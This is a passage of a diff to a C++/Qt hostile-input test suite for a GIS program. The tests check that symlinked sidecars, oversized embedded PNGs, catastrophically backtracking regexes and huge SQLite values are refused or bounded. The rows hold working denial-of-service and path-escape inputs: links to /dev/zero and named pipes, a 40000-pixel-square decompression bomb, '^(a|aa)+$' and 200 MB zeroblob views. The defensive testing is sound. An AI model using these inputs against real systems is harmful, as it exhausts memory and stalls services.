@@ -1,5 +1,6 @@
 #include "skrtestmapserver.h"
 #include "skrtesthdf5.h"
+#include "skrtestlistener.h"
 #include "skrtestpostgres.h"
 #include "skrtestutils.h"
 
@@ -36,6 +37,8 @@
 #include "skrogrfilter.h"
 #include "skrowscapabilities.h"
 #include "skrowsconnections.h"
+#include "skrpallabeling.h"
+#include "skrpallayersettings.h"
 #include "skrparsedepth.h"
 #include "skrpictureplace.h"
 #include "skrpostgresconnections.h"
@@ -48,9 +51,12 @@
 #include "skrrasterlayer.h"
 #include "skrrichtext.h"
 #include "skrrulebasedrendererv2.h"
+#include "skrsinglesymbolrendererv2.h"
 #include "skrlogger.h"
 #include "skrsearchstring.h"
+#include "skrsearchtreenode.h"
 #include "skrsourceaccess.h"
+#include "skrsqliteguard.h"
 #include "skrspatialiteutils.h"
 #include "skrstylev2.h"
 #include "skrsvgfillsymbollayer.h"
@@ -63,19 +69,23 @@
 
 #include <QBuffer>
 #include <QCryptographicHash>
+#include <QDesktopServices>
 #include <QDirIterator>
 #include <QDomDocument>
 #include <QElapsedTimer>
 #include <QImage>
+#include <QImageReader>
 #include <QLabel>
 #include <QPainter>
 #include <QProcess>
+#include <QRegularExpression>
 #include <QSettings>
 #include <QSvgRenderer>
 #include <QTcpServer>
 #include <QTemporaryDir>
 #include <QTextDocument>
 #include <QUrl>
+#include <QUrlQuery>
 #include <QtEndian>
 
 #include <cpl_conv.h>
@@ -568,6 +578,16 @@ namespace
   };
 }
 
+//! Keeps the addresses the desktop is asked to open.
+class UrlCatcher : public QObject
+{
+    Q_OBJECT
+  public:
+    QList<QUrl> urls;
+  public slots:
+    void open( const QUrl &url ) { urls << url; }
+};
+
 // Hostile files opened by the program: each row states the safe outcome.
 class TestSkrHostileInput : public QObject
 {
@@ -811,6 +831,57 @@ class TestSkrHostileInput : public QObject
           QVERIFY2( message.contains( says ), qPrintable( message ) );
         }
       }
+    }
+
+    /**
+     * Whether the line of C++ \a line opens a file by its name past SkrLocalFile: a QFile made
+     * with a name (named, temporary, new, make_unique), a standard stream or C file with one,
+     * the system's open(), or a reader of the toolkit handed a name rather than bytes (an
+     * image, a picture, an icon, an SVG renderer, an image reader; a name is an argument
+     * that reads as a path, a file or a name, or a literal). String literals and comments
+     * aside; a declaration (an argument starting with "const") opens nothing.
+     */
+    static bool opensFileByName( const QString &line )
+    {
+      static const QRegularExpression literal( QStringLiteral( "\"(?:[^\"\\\\]|\\\\.)*\"|'(?:[^'\\\\]|\\\\.)*'" ) );
+      QString code = line;
+      code.replace( literal, QStringLiteral( "\"\"" ) );
+      const int comment = code.indexOf( QLatin1String( "//" ) );
+      if ( comment >= 0 )
+        code.truncate( comment );
+      const QString trimmed = code.trimmed();
+      if ( trimmed.startsWith( QLatin1Char( '*' ) ) || trimmed.startsWith( QLatin1String( "/*" ) ) || trimmed.startsWith( QLatin1Char( '#' ) ) )
+        return false;
+      static const QList<QRegularExpression> ways
+      {
+        // a QFile with a name, however it is made
+        QRegularExpression( QStringLiteral( "\\bQFile\\b\\s*(?:\\w+\\s*)?[({]\\s*(?!const\\b)[^)}\\s]" ) ),
+        QRegularExpression( QStringLiteral( "\\bnew\\s+QFile\\s*\\(\\s*[^)\\s]" ) ),
+        QRegularExpression( QStringLiteral( "\\bmake_(?:unique|shared)\\s*<\\s*QFile\\s*>\\s*\\(\\s*[^)\\s]" ) ),
+        // standard streams and C files with a name, the system's own open
+        QRegularExpression( QStringLiteral( "\\b(?:std\\s*::\\s*)?[io]?fstream\\b\\s*(?:\\w+\\s*)?[({]\\s*(?!const\\b)[^)}\\s]" ) ),
+        QRegularExpression( QStringLiteral( "(?<![\\w.>])(?:::\\s*)?(?:fopen|freopen|openat|creat)\\s*\\(" ) ),
+        QRegularExpression( QStringLiteral( "(?<![\\w.>:])::\\s*open\\s*\\(" ) ),
+      };
+      for ( const QRegularExpression &way : ways )
+      {
+        if ( way.match( code ).hasMatch() )
+          return true;
+      }
+      // readers of the toolkit handed one argument (parentheses nested twice at most) that reads as a name
+      static const QRegularExpression reader( QStringLiteral( "\\b(?:QImage|QPixmap|QIcon|QBitmap|QImageReader|QSvgRenderer|QMovie)\\b\\s*(?:\\w+\\s*)?[({]"
+                                              "((?:[^(),;{}]|\\((?:[^()]|\\([^()]*\\))*\\))*)[)}]" ) );
+      static const QRegularExpression name( QStringLiteral( "[pP]ath|[fF]ile|[nN]ame|\"\"" ) );
+      // a declaration's argument, or one that makes a picture of its own (an engine, a pixmap)
+      static const QRegularExpression noName( QStringLiteral( "^\\s*const\\b|^\\s*new\\b|Pixmap\\s*\\(|fromImage\\s*\\(" ) );
+      QRegularExpressionMatchIterator it = reader.globalMatch( code );
+      while ( it.hasNext() )
+      {
+        const QString argument = it.next().captured( 1 );
+        if ( !noName.match( argument ).hasMatch() && name.match( argument ).hasMatch() )
+          return true;
+      }
+      return false;
     }
 
   private slots:
@@ -1884,6 +1955,263 @@ class TestSkrHostileInput : public QObject
       QVERIFY( !QFileInfo::exists( d + QStringLiteral( "/data/label.lbl.aux.xml" ) ) && !QFileInfo::exists( d + QStringLiteral( "/data/header.ers.aux.xml" ) ) );
     }
 
+    // The program's own reads of a source's sidecars (the .prj beside a file whose driver
+    // reads none, the .shp, .shx and .dbf a shapefile's check reads, the default style beside
+    // a file) go through the same door as GDAL's reads: in the source's place, regular files
+    // only. A link to a named pipe held the opening for ever, a link to /dev/zero read
+    // gigabytes, a link to a file elsewhere was read and its header shown in the message.
+    // The same sidecars, ordinary and beside the file, are read.
+    void sidecarsReadAsData_data()
+    {
+      QTest::addColumn<QString>( "file" );    // the data file: "a.csv" or "a.shp"
+      QTest::addColumn<QString>( "sidecar" ); // the sidecar's suffix
+      QTest::addColumn<QString>( "target" );  // what it is: "pipe", "zero", "outside" (a link), "beside" (a file)
+      QTest::addColumn<QString>( "says" );    // the layer is refused with this; empty: it opens
+      QTest::newRow( ".prj of a CSV linked to a named pipe beside it" ) << "a.csv" << "prj" << "pipe" << "";
+      QTest::newRow( ".prj of a CSV linked to /dev/zero" ) << "a.csv" << "prj" << "zero" << "";
+      QTest::newRow( ".prj of a CSV linked to a file elsewhere" ) << "a.csv" << "prj" << "outside" << "";
+      QTest::newRow( ".prj of a CSV beside it" ) << "a.csv" << "prj" << "beside" << "";
+      QTest::newRow( ".shx linked to /dev/zero" ) << "a.shp" << "shx" << "zero" << "outside the place";
+      QTest::newRow( ".shx linked to a named pipe beside it" ) << "a.shp" << "shx" << "pipe" << "not a regular file";
+      QTest::newRow( ".dbf linked to a file elsewhere" ) << "a.shp" << "dbf" << "outside" << "outside the place";
+      QTest::newRow( ".dbf linked to a named pipe beside it" ) << "a.shp" << "dbf" << "pipe" << "not a regular file";
+      QTest::newRow( "shapefile with its own .shx, .dbf and .prj" ) << "a.shp" << "dbf" << "beside" << "";
+      QTest::newRow( "default style linked to a named pipe beside it" ) << "a.shp" << "sml" << "pipe" << "";
+      QTest::newRow( "default style linked to a style elsewhere" ) << "a.shp" << "sml" << "outside" << "";
+      QTest::newRow( "default style beside the file" ) << "a.shp" << "sml" << "beside" << "";
+    }
+
+    void sidecarsReadAsData()
+    {
+      QFETCH( QString, file );
+      QFETCH( QString, sidecar );
+      QFETCH( QString, target );
+      QFETCH( QString, says );
+      QTemporaryDir dir;
+      QVERIFY( dir.isValid() );
+      const QString d = dir.path();
+      QVERIFY( QDir( d ).mkpath( QStringLiteral( "data" ) ) && QDir( d ).mkpath( QStringLiteral( "outside" ) ) );
+      // (in the source's place: a pipe is refused for what it is)
+      const QString fifo = d + QStringLiteral( "/data/pipe" );
+      QCOMPARE( ::mkfifo( QFile::encodeName( fifo ).constData(), 0600 ), 0 );
+      const int bound = 8;
+      PipeWatch watch( fifo, bound );
+
+      // the sidecar the row is about: what the link or file holds
+      SkrCoordinateReferenceSystem utm;
+      QVERIFY( utm.createFromOgcWmsCrs( QStringLiteral( "EPSG:32632" ) ) );
+      const QString utm32 = utm.toWkt();
+      QVERIFY( !utm32.isEmpty() );
+      // a style that draws every feature red, as the program saves one
+      QByteArray redStyle;
+      {
+        const QString other = d + QStringLiteral( "/outside/b.shp" );
+        QVERIFY( SkrTestUtils::writeVector( other, QStringLiteral( "ESRI Shapefile" ), QStringLiteral( "b" ), wkbPoint, 4326, {}, { QStringLiteral( "POINT(0 0)" ) }, { {} } ) );
+        SkrVectorLayer styled( other, QStringLiteral( "b" ), QStringLiteral( "ogr" ), false );
+        SkrSymbolV2 *red = SkrSymbolV2::defaultSymbol( Skerry::Point );
+        red->setColor( QColor( 255, 0, 0 ) );
+        styled.setRendererV2( new SkrSingleSymbolRendererV2( red ) );
+        bool saved = false;
+        const QString message = styled.saveNamedStyle( d + QStringLiteral( "/outside/red.sml" ), saved );
+        QVERIFY2( saved, qPrintable( message ) );
+        QFile style( d + QStringLiteral( "/outside/red.sml" ) );
+        QVERIFY( style.open( QIODevice::ReadOnly ) );
+        redStyle = style.readAll();
+      }
+      const QByteArray sidecarText = sidecar == QLatin1String( "prj" ) ? utm32.toUtf8() : sidecar == QLatin1String( "sml" ) ? redStyle : QByteArray();
+
+      const QString base = d + QStringLiteral( "/data/a" );
+      const QString source = d + QStringLiteral( "/data/" ) + file;
+      if ( file == QLatin1String( "a.csv" ) )
+        write( source, "id,WKT\n1,\"POINT (6 50)\"\n2,\"POINT (7 51)\"\n" );
+      else
+        QVERIFY( SkrTestUtils::writeVector( source, QStringLiteral( "ESRI Shapefile" ), QStringLiteral( "a" ), wkbPoint, 4326,
+      { { QStringLiteral( "n" ), OFTInteger } }, { QStringLiteral( "POINT(6 50)" ), QStringLiteral( "POINT(7 51)" ) }, { { 1 }, { 2 } } ) );
+      const QString side = base + QLatin1Char( '.' ) + sidecar;
+      QByteArray outsideCopy;
+      if ( target != QLatin1String( "beside" ) || sidecar != QLatin1String( "dbf" ) )
+      {
+        // the shapefile's own sidecar (or none) goes; the row's takes its name
+        if ( QFileInfo::exists( side ) )
+        {
+          QFile own( side );
+          QVERIFY( own.open( QIODevice::ReadOnly ) );
+          outsideCopy = own.readAll();
+          own.close();
+          QVERIFY( QFile::remove( side ) );
+        }
+        if ( target == QLatin1String( "pipe" ) )
+          QVERIFY( QFile::link( fifo, side ) );
+        else if ( target == QLatin1String( "zero" ) )
+          QVERIFY( QFile::link( QStringLiteral( "/dev/zero" ), side ) );
+        else if ( target == QLatin1String( "outside" ) )
+        {
+          // a file elsewhere whose header would say a lot: a .dbf of another shapefile, a CRS, a style
+          const QString elsewhere = d + QStringLiteral( "/outside/secret." ) + sidecar;
+          write( elsewhere, sidecar == QLatin1String( "dbf" ) ? QByteArray( "\x03\x7b\x01\x01\x4b\x02\x2c\x73SECRET-HEADER-0123456789abcdef" ) : sidecarText );
+          QVERIFY( QFile::link( elsewhere, side ) );
+        }
+        else
+          write( side, sidecarText );
+      }
+
+      QElapsedTimer timer;
+      timer.start();
+      SkrVectorLayer layer( source, QStringLiteral( "a" ), QStringLiteral( "ogr" ) );
+      QVERIFY2( timer.elapsed() < bound * 1000, qPrintable( QStringLiteral( "waited %1 ms" ).arg( timer.elapsed() ) ) );
+      const QString errors = layer.dataProvider() ? layer.dataProvider()->errors().join( '\n' ) : QString();
+      if ( !says.isEmpty() )
+      {
+        QVERIFY( !layer.isValid() );
+        QVERIFY2( errors.contains( says ), qPrintable( errors ) );
+        // nothing of the file elsewhere is told
+        QVERIFY2( !errors.contains( QLatin1String( "records of" ) ) && !errors.contains( QLatin1String( "SECRET" ) ), qPrintable( errors ) );
+        return;
+      }
+      QVERIFY2( layer.isValid(), qPrintable( errors ) );
+      QCOMPARE( int( layer.featureCount() ), 2 );
+      if ( sidecar == QLatin1String( "prj" ) )
+      {
+        // the CSV driver reads no .prj: the program's own read gives the CRS, only from beside the file
+        QCOMPARE( layer.crs().authid() == QLatin1String( "EPSG:32632" ), target == QLatin1String( "beside" ) );
+      }
+      else if ( sidecar == QLatin1String( "sml" ) )
+      {
+        // the red style comes only from beside the file
+        const SkrSymbolV2List symbols = layer.rendererV2() ? layer.rendererV2()->symbols() : SkrSymbolV2List();
+        QCOMPARE( !symbols.isEmpty() && symbols.first()->color() == QColor( 255, 0, 0 ), target == QLatin1String( "beside" ) );
+      }
+    }
+
+    // The lines of code the scan below finds opening a file by its name, and their twins
+    // that open none: each way of opening is found, however it is written.
+    void scanFindsEveryFileOpen_data()
+    {
+      QTest::addColumn<QString>( "line" );
+      QTest::addColumn<bool>( "opens" );
+      QTest::newRow( "named QFile" ) << "QFile file( path );" << true;
+      QTest::newRow( "named QFile, braces" ) << "QFile prj{ info.path() + \".prj\" };" << true;
+      QTest::newRow( "temporary QFile" ) << "if ( QFile( name ).open( QIODevice::ReadOnly ) )" << true;
+      QTest::newRow( "new QFile" ) << "mLog = new QFile( mEdit->text() );" << true;
+      QTest::newRow( "make_unique" ) << "auto f = std::make_unique<QFile>( path );" << true;
+      QTest::newRow( "input stream" ) << "std::ifstream in( path.toStdString() );" << true;
+      QTest::newRow( "C file" ) << "FILE *f = fopen( name.constData(), \"rb\" );" << true;
+      QTest::newRow( "system open" ) << "const int fd = ::open( name.constData(), O_RDONLY );" << true;
+      QTest::newRow( "image by name" ) << "const QImage image( arrowImagePath() );" << true;
+      QTest::newRow( "pixmap by name" ) << "return QPixmap( paths.first );" << true;
+      QTest::newRow( "icon by file" ) << "item->setIcon( 0, QIcon( iconFile ) );" << true;
+      QTest::newRow( "image of a resource" ) << "QImage image( QStringLiteral( \":/images/x.png\" ) );" << true;
+      QTest::newRow( "image reader by name" ) << "QImageReader reader( fileName );" << true;
+      QTest::newRow( "SVG renderer by name" ) << "QSvgRenderer renderer( svgPath );" << true;
+      QTest::newRow( "QFile made bare, for the door" ) << "QFile file;" << false;
+      QTest::newRow( "the door" ) << "if ( !SkrLocalFile::open( path, file, &error ) )" << false;
+      QTest::newRow( "file information" ) << "const QFileInfo info( path );" << false;
+      QTest::newRow( "static functions" ) << "if ( QFile::exists( path ) && QFile::remove( path ) )" << false;
+      QTest::newRow( "a file's member open" ) << "if ( !file.open( QIODevice::ReadOnly ) )" << false;
+      QTest::newRow( "image of a size" ) << "QImage image( 15, 15, QImage::Format_ARGB32 );" << false;
+      QTest::newRow( "image reader of bytes" ) << "QImageReader reader( &buffer );" << false;
+      QTest::newRow( "icon of a pixmap" ) << "return QIcon( pix );" << false;
+      QTest::newRow( "icon of a pixmap made from a name" ) << "addItem( QIcon( SkrSymbologyUtils::qString2LinePixmap( name ) ), text );" << false;
+      QTest::newRow( "icon by a path made of a name" ) << "setIcon( QIcon( SkrApplication::iconPath( QStringLiteral( \"up.png\" ) ) ) );" << true;
+      QTest::newRow( "declaration" ) << "static QIcon themeIcon( const QString &name );" << false;
+      QTest::newRow( "comment" ) << "// a QFile file( path ) would wait on a pipe" << false;
+      QTest::newRow( "text" ) << "error = tr( \"QFile f( x ) failed\" );" << false;
+    }
+
+    void scanFindsEveryFileOpen()
+    {
+      QFETCH( QString, line );
+      QFETCH( bool, opens );
+      QCOMPARE( opensFileByName( line ), opens );
+    }
+
+    // A path that came from data or a project is read through one door (SkrLocalFile: the
+    // place rule for sidecars, regular files only, bounded), whatever code reads it. The
+    // program's other opens of a file by its name are listed here with what they open; a new
+    // one anywhere (or one more in a listed file) fails until it goes through the door or
+    // is listed with its reason.
+    void programOpensFilesThroughTheDoor()
+    {
+      const QMap<QString, int> allowed
+      {
+        // the door itself, and the writer of every file the program writes
+        { QStringLiteral( "core/guard/skrlocalfile.cpp" ), 2 },
+        { QStringLiteral( "core/guard/skrreplacingfile.cpp" ), 4 },
+        // the program's own files: its build path, the memory figures of the system, the log the user set
+        { QStringLiteral( "core/skrapplication.cpp" ), 1 },
+        { QStringLiteral( "core/text/skrxmlutils.cpp" ), 2 },
+        { QStringLiteral( "core/message/skrlogger.cpp" ), 1 },
+        // an SLD file the user picks in the layer's properties (or names in Python)
+        { QStringLiteral( "core/layer/skrmaplayer.cpp" ), 1 },
+        // the style library in the user's settings, or one the user imports
+        { QStringLiteral( "core/symbology/skrstylev2.cpp" ), 1 },
+        // icons and pictures of the program (its themes, resources, data folder) and of the plugins the user installed
+        { QStringLiteral( "core/browser/skrdataitem.cpp" ), 1 },
+        { QStringLiteral( "core/text/skrrichtext.cpp" ), 1 },
+        { QStringLiteral( "gui/widgets/skrdetaileditemdelegate.cpp" ), 1 },
+        { QStringLiteral( "gui/widgets/skrlazyiconengine.cpp" ), 2 },
+        { QStringLiteral( "app/main.cpp" ), 1 },
+        { QStringLiteral( "app/skerryapp.cpp" ), 2 },
+        { QStringLiteral( "app/composer/skrcomposerlegendwidget.cpp" ), 5 },
+        { QStringLiteral( "app/decorations/skrdecorationnortharrow.cpp" ), 1 },
+        { QStringLiteral( "app/decorations/skrdecorationnortharrowdialog.cpp" ), 1 },
+        { QStringLiteral( "app/legend/skrlegendpropertyitem.cpp" ), 1 },
+        { QStringLiteral( "app/settings/skrcustomizationdialog.cpp" ), 2 },
+        { QStringLiteral( "app/settings/skroptions.cpp" ), 1 },
+        { QStringLiteral( "app/about/skrabout.cpp" ), 4 },
+        { QStringLiteral( "app/about/skrsponsors.cpp" ), 2 },
+        { QStringLiteral( "app/skruserdatabase.cpp" ), 1 },
+        // files the user picks in a dialog of the window, or writes from one
+        { QStringLiteral( "app/attributetable/skrattributetypedialog.cpp" ), 1 },
+        { QStringLiteral( "app/composer/skrcomposer.cpp" ), 1 },
+        { QStringLiteral( "app/datasource/skrembedlayerdialog.cpp" ), 1 },
+        { QStringLiteral( "app/gps/skrgpsinformationwidget.cpp" ), 1 },
+        { QStringLiteral( "app/raster/skrcolormapfile.cpp" ), 1 },
+        { QStringLiteral( "app/raster/skrtransparentpixelfile.cpp" ), 1 },
+        { QStringLiteral( "app/settings/skrconfigureshortcutsdialog.cpp" ), 2 },
+      };
+      const QString src = QDir( SkrTestUtils::testDataDir() + QStringLiteral( "/../../src" ) ).absolutePath();
+      QStringList found;
+      QMap<QString, int> counts;
+      QDirIterator files( src, { QStringLiteral( "*.cpp" ), QStringLiteral( "*.h" ) }, QDir::Files, QDirIterator::Subdirectories );
+      int read = 0;
+      while ( files.hasNext() )
+      {
+        const QString path = files.next();
+        const QString relative = QDir( src ).relativeFilePath( path );
+        QFile file( path );
+        QVERIFY( file.open( QIODevice::ReadOnly ) );
+        ++read;
+        const QStringList lines = QString::fromUtf8( file.readAll() ).split( '\n' );
+        for ( int i = 0; i < lines.size(); ++i )
+        {
+          if ( !opensFileByName( lines.at( i ) ) )
+            continue;
+          ++counts[relative];
+          found << QStringLiteral( "%1:%2: %3" ).arg( relative ).arg( i + 1 ).arg( lines.at( i ).trimmed() );
+        }
+      }
+      QVERIFY( read > 100 );
+      QStringList unlisted;
+      for ( auto it = counts.constBegin(); it != counts.constEnd(); ++it )
+      {
+        if ( it.value() > allowed.value( it.key() ) )
+        {
+          for ( const QString &line : qAsConst( found ) )
+          {
+            if ( line.startsWith( it.key() + QLatin1Char( ':' ) ) )
+              unlisted << line;
+          }
+        }
+      }
+      QVERIFY2( unlisted.isEmpty(), qPrintable( QStringLiteral( "files opened by name past SkrLocalFile (listed: %1):\n" )
+                                                .arg( allowed.size() ) + unlisted.join( '\n' ) ) );
+      // the list names no open that is gone (what it lets through stays what it says)
+      for ( auto it = allowed.constBegin(); it != allowed.constEnd(); ++it )
+        QVERIFY2( counts.value( it.key() ) == it.value(), qPrintable( QStringLiteral( "%1 opens %2 files by name, the list says %3" )
+                  .arg( it.key() ).arg( counts.value( it.key() ) ).arg( it.value() ) ) );
+    }
+
     // A scope that writes (pyramids, edits) changes the file system only in the source's
     // place: removing, renaming or making a folder elsewhere fails; in the place, it works.
     void changesStayInPlace()
@@ -2285,6 +2613,67 @@ class TestSkrHostileInput : public QObject
       const QImage picture = SkrLocalFile::readImage( file );
       QVERIFY( !picture.isNull() );
       QVERIFY2( picture.pixelColor( picture.width() / 5, picture.height() / 2 ).blue() > 200, qPrintable( picture.pixelColor( 2, 5 ).name() ) );
+    }
+
+    // A picture inside an SVG drawing is decoded whole every time the drawing is read: a PNG
+    // of 40000 pixels square in a few hundred bytes took 20 seconds and half a gigabyte for
+    // each size of a marker. A picture of more than 16 million pixels by its header, or of
+    // more than 16 MB, is left out before anything of it is decoded, inline or referenced,
+    // and the drawing draws the rest; an ordinary picture inside still shows.
+    void svgPictureSizes_data()
+    {
+      QTest::addColumn<QString>( "href" );
+      QTest::addColumn<bool>( "shown" );
+      QTest::addColumn<QString>( "leftOut" ); // what the reader says of the picture left out
+      QTest::newRow( "inline PNG of 40000 pixels square" ) << "data:image/png;base64,HUGE" << false << "40000 x 40000 pixels";
+      QTest::newRow( "PNG of 40000 pixels square beside it" ) << "huge.png" << false << "40000 x 40000 pixels";
+      QTest::newRow( "inline PNG of 5000 x 4000 pixels" ) << "data:image/png;base64,LARGE" << false << "5000 x 4000 pixels";
+      QTest::newRow( "picture of 17 MB beside it" ) << "heavy.png" << false << "MB";
+      QTest::newRow( "inline ordinary PNG" ) << "data:image/png;base64,BLUE" << true << "";
+      QTest::newRow( "ordinary PNG beside it" ) << "blue.png" << true << "";
+    }
+
+    void svgPictureSizes()
+    {
+      QFETCH( QString, href );
+      QFETCH( bool, shown );
+      QFETCH( QString, leftOut );
+      QTemporaryDir dir;
+      QVERIFY( dir.isValid() );
+      const QByteArray huge = SkrTestUtils::pngOfSize( 40000, 40000 );
+      QVERIFY( huge.size() < 20000 );
+      {
+        // (the header is one the image readers take)
+        QByteArray bytes = huge;
+        QBuffer buffer( &bytes );
+        buffer.open( QIODevice::ReadOnly );
+        QCOMPARE( QImageReader( &buffer ).size(), QSize( 40000, 40000 ) );
+      }
+      write( dir.filePath( QStringLiteral( "huge.png" ) ), huge );
+      write( dir.filePath( QStringLiteral( "blue.png" ) ), bluePicture() );
+      write( dir.filePath( QStringLiteral( "heavy.png" ) ), bluePicture() + QByteArray( 17 * 1024 * 1024, '\0' ) );
+      href.replace( QLatin1String( "HUGE" ), QString::fromLatin1( huge.toBase64() ) );
+      href.replace( QLatin1String( "LARGE" ), QString::fromLatin1( SkrTestUtils::pngOfSize( 5000, 4000 ).toBase64() ) );
+      href.replace( QLatin1String( "BLUE" ), QString::fromLatin1( bluePicture().toBase64() ) );
+      const QString file = dir.filePath( QStringLiteral( "drawing.svg" ) );
+      write( file, svgWithPicture( href ) );
+
+      QElapsedTimer timer;
+      timer.start();
+      QString error;
+      QStringList skipped;
+      QVERIFY2( !SkrLocalFile::readSvg( file, &error, &skipped ).isEmpty(), qPrintable( error ) );
+      if ( shown )
+        QVERIFY2( skipped.isEmpty(), qPrintable( skipped.join( '\n' ) ) );
+      else
+        QVERIFY2( skipped.size() == 1 && skipped.first().contains( leftOut ), qPrintable( skipped.join( '\n' ) ) );
+      // drawn as a marker draws it: the rest of the drawing, the picture where it may be
+      const QImage drawn = drawnSvgFile( file );
+      QVERIFY( !drawn.isNull() );
+      const QColor left = drawn.pixelColor( 2, 5 );
+      QCOMPARE( left.blue() > 200 && left.red() < 60, shown );
+      QCOMPARE( drawn.pixel( 8, 5 ), qRgb( 255, 0, 0 ) );
+      QVERIFY2( timer.elapsed() < 5000, qPrintable( QStringLiteral( "took %1 ms" ).arg( timer.elapsed() ) ) );
     }
 
     // The pictures a designer form names (a layer's edit form, a form annotation) are opened
@@ -3005,6 +3394,81 @@ class TestSkrHostileInput : public QObject
       QVERIFY2( spent < 5000, qPrintable( QString::number( spent ) ) );
     }
 
+    // A regular expression that backtracks without end ("^(a|aa)+$" on sixty "a" and a "!"
+    // has some 10^12 ways to try) took 40 ms a match: 79 seconds for the labels of 1,000
+    // such names. Each match of an expression or a search string stops after a bounded number
+    // of steps and is an evaluation error that says so, in every operator and function that
+    // matches; a pattern that sets limits of its own is refused. Ordinary patterns match,
+    // replace and refer back as before.
+    void regexpsBounded_data()
+    {
+      QTest::addColumn<QString>( "language" ); // "expression" or "search string"
+      QTest::addColumn<QString>( "text" );
+      QTest::addColumn<QString>( "result" );   // the value for the name of the row; empty: an error
+      QTest::addColumn<QString>( "says" );     // what the error says
+      const QString bomb = QStringLiteral( "^(a|aa)+$" );
+      QTest::newRow( "regexp_replace without end" ) << "expression" << QStringLiteral( "regexp_replace(\"name\", '%1', 'x')" ).arg( bomb ) << "" << "steps";
+      QTest::newRow( "~ without end" ) << "expression" << QStringLiteral( "\"name\" ~ '%1'" ).arg( bomb ) << "" << "steps";
+      QTest::newRow( "~ without end, in a condition" ) << "expression" << QStringLiteral( "CASE WHEN \"name\" ~ '%1' THEN 1 ELSE 0 END" ).arg( bomb ) << "" << "steps";
+      QTest::newRow( "pattern raising its own limit" ) << "expression" << QStringLiteral( "\"name\" ~ '(*LIMIT_MATCH=10000000)%1'" ).arg( bomb ) << "" << "limits of its own";
+      QTest::newRow( "pattern raising its own limit after another setting" ) << "expression" << QStringLiteral( "\"name\" ~ '(*UTF)(*LIMIT_MATCH=10000000)%1'" ).arg( bomb ) << "" << "limits of its own";
+      QTest::newRow( "search string regexp_replace without end" ) << "search string" << QStringLiteral( "regexp_replace(name, '%1', 'x') = 'x'" ).arg( bomb ) << "" << "steps";
+      QTest::newRow( "search string ~ without end" ) << "search string" << QStringLiteral( "name ~ '%1'" ).arg( bomb ) << "" << "steps";
+      // the twins
+      QTest::newRow( "regexp_replace with a back reference" ) << "expression" << "regexp_replace(\"name\", '^(a+)!$', '<\\1>')" << "<aaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaaa>" << "";
+      QTest::newRow( "regexp_replace of every match" ) << "expression" << "regexp_replace(\"name\", 'a{20}', 'b')" << "bbb!" << "";
+      QTest::newRow( "~ matching" ) << "expression" << "\"name\" ~ '^a+!$'" << "1" << "";
+      QTest::newRow( "~ not matching" ) << "expression" << "\"name\" ~ '^b'" << "0" << "";
+      QTest::newRow( "~ with a setting of its own" ) << "expression" << "\"name\" ~ '(*UTF)^a'" << "1" << "";
+      QTest::newRow( "the same alternation on a short name" ) << "expression" << "regexp_replace(substr(\"name\", 1, 8), '^(a|aa)+$', 'x')" << "x" << "";
+      QTest::newRow( "search string regexp_replace" ) << "search string" << "regexp_replace(name, 'a+', 'x') = 'x!'" << "1" << "";
+      QTest::newRow( "search string ~" ) << "search string" << "name ~ 'a!$'" << "1" << "";
+    }
+
+    void regexpsBounded()
+    {
+      QFETCH( QString, language );
+      QFETCH( QString, text );
+      QFETCH( QString, result );
+      QFETCH( QString, says );
+      SkrFieldMap fields;
+      fields.insert( 0, SkrField( QStringLiteral( "name" ), QVariant::String ) );
+      SkrFeature feature;
+      feature.addAttribute( 0, QString( 60, QLatin1Char( 'a' ) ) + QLatin1Char( '!' ) );
+
+      // a thousand labels: the matches run out at once, each of them
+      QElapsedTimer timer;
+      timer.start();
+      for ( int i = 0; i < 1000; ++i )
+      {
+        QString value;
+        QString error;
+        if ( language == QLatin1String( "expression" ) )
+        {
+          SkrExpression expression( text );
+          QVERIFY2( !expression.hasParserError(), qPrintable( expression.parserErrorString() ) );
+          const QVariant v = expression.evaluate( &feature, fields );
+          value = v.toString();
+          error = expression.evalErrorString();
+        }
+        else
+        {
+          SkrSearchString search;
+          QVERIFY2( search.setString( text ), qPrintable( search.parserErrorMsg() ) );
+          value = search.tree()->checkAgainst( fields, feature ) ? QStringLiteral( "1" ) : QStringLiteral( "0" );
+          if ( search.tree()->hasError() )
+            error = search.tree()->errorMsg();
+        }
+        if ( result.isEmpty() )
+          QVERIFY2( !error.isEmpty() && error.contains( says ), qPrintable( QStringLiteral( "%1 / %2" ).arg( value, error ) ) );
+        else
+          QVERIFY2( error.isEmpty() && value == result, qPrintable( QStringLiteral( "%1 / %2" ).arg( value, error ) ) );
+        if ( i == 0 && !result.isEmpty() )
+          break; // an ordinary pattern once is enough
+      }
+      QVERIFY2( timer.elapsed() < 10000, qPrintable( QStringLiteral( "took %1 ms" ).arg( timer.elapsed() ) ) );
+    }
+
     // The raster calculator replaces its output: never a folder (replacing one deleted the
     // shapefiles in it), never a file inside an archive (writing there wrote the archive
     // anew, the input in it gone), and never a file on disk an input reads, by whatever name
@@ -3497,6 +3961,156 @@ class TestSkrHostileInput : public QObject
       QVERIFY( plain.isValid() );
       QCOMPARE( plain.featureCount(), 2L );
       QVERIFY2( timer.elapsed() < 4 * limit * 1000, qPrintable( QString::number( timer.elapsed() ) ) );
+    }
+
+    // What one value of an SQLite database may take is bounded on every connection: a view
+    // that computes a text of hundreds of megabytes for each row took the memory of the
+    // machine through every reader. Past the bound a value is not made: the functions that
+    // fail there (a blob of zeros, a replacement) fail the read, which says why, and the draw
+    // that needs the value with it, whoever reads (OGR's GeoPackage driver, the SpatiaLite
+    // provider); printf() stops at the bound (the snapshot's table has it). The same views of
+    // a text of a megabyte read and draw.
+    void sqliteValuesBounded_data()
+    {
+      QTest::addColumn<QString>( "provider" );
+      QTest::addColumn<QString>( "value" );   // the SQL of the view's column
+      QTest::addColumn<int>( "length" );      // the length the SQL asks for
+      QTest::addColumn<QString>( "outcome" ); // "read" or "refused"
+      const QString printf = QStringLiteral( "printf('%.*c', %1, 'x')" );
+      const QString replaced = QStringLiteral( "replace(printf('%.*c', 200, 'x'), 'x', printf('%.*c', %1, 'y'))" );
+      QTest::newRow( "GeoPackage view of a blob of 200 MB" ) << "ogr" << "zeroblob(200000000)" << 200000000 << "refused";
+      QTest::newRow( "SpatiaLite view of a text of 200 MB by replacing" ) << "spatialite" << replaced.arg( 1000000 ) << 200000000 << "refused";
+      QTest::newRow( "GeoPackage view of a text of 1 MB" ) << "ogr" << printf.arg( 1000000 ) << 1000000 << "read";
